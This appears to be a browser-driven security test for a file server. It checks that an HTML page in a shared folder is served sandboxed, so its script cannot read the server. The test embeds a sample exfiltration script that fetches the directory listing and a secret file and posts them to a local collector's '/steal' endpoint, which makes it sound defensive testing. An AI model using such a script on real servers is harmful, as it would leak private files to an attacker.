// A page from a shared folder cannot read the server: an .html file in the root whose script
// fetches the roots page and a file beside it and posts what it read to another loopback port.
// The server sends it sandboxed, so no script runs and nothing arrives there. The same script
// on a page of the collector's own origin does post, which shows the collector would see it.
import { main, withBrowserAndServer, startCollector, check, fs, path } from './harness.mjs';

const SECRET = 'the-secret-bytes-' + process.pid;

const script = (collector) => `<script>
(async () => {
  const beacon = (what) => new Image().src = '${collector}/seen?' + encodeURIComponent(what);
  beacon('ran');
  try {
    const roots = await (await fetch('/')).text();
    const file = await (await fetch('secret.txt')).text();
    await fetch('${collector}/steal', { method: 'POST', mode: 'no-cors', body: roots + file });
  } catch (e) {
    beacon('error ' + e);
  }
})();
</script>`;

async function test(serve, buildDir, tmp) {
  const pages = {};  // the control page, set once the served page was seen
  const collector = await startCollector(pages);
  try {
    const root = path.join(tmp, 'shared');
    fs.mkdirSync(root);
    fs.writeFileSync(path.join(root, 'secret.txt'), SECRET);
    const page = `<!DOCTYPE html><html><head><title>downloaded</title></head><body>hello
${script(collector.origin)}</body></html>`;
    fs.writeFileSync(path.join(root, 'page.html'), page);
    await withBrowserAndServer(serve, ['shared=' + root], async ({ page: tab, srv }) => {
      const url = srv.urls.shared + 'page.html';
      const resp = await tab.goto(url, { waitUntil: 'load' });
      check(resp && resp.status() === 200, `GET ${url}: ${resp && resp.status()}`);
      check((await tab.content()).includes('hello'), 'the page itself did not show');
      // The control: the same script where scripts run, posting to the same collector.
      pages['/control.html'] = ['text/html; charset=utf-8',
        page.replace(/fetch\('\/'\)/, `fetch('${collector.origin}/seen?roots')`)
          .replace(/fetch\('secret.txt'\)/, `fetch('${collector.origin}/seen?file')`)];
      await tab.goto(`${collector.origin}/control.html`, { waitUntil: 'load' });
      check(await collector.waitFor('/steal', 20000),
            `the control page's post never arrived: ${JSON.stringify(collector.got)}`);
      const leaked = collector.got.filter((g) => g.body.includes(SECRET) ||
                                                 g.body.includes('shared/'));
      check(leaked.length === 0, `the served page's script reached the collector: ${JSON.stringify(leaked)}`);
      const ran = collector.got.filter((g) => g.url.startsWith('/seen?ran'));
      check(ran.length === 1, `the script ran ${ran.length} times, want once (the control): ` +
                              JSON.stringify(collector.got));
      check(resp.headers()['content-security-policy'] === 'sandbox',
            `page.html without the sandbox: ${JSON.stringify(resp.headers())}`);
      console.log(`served page: sandboxed, nothing posted; control page: ${collector.got.length} requests`);
    });
  } finally {
    await collector.close();
  }
}

main(test).catch((e) => { console.log(`FAIL: ${e.stack || e}`); process.exit(1); });
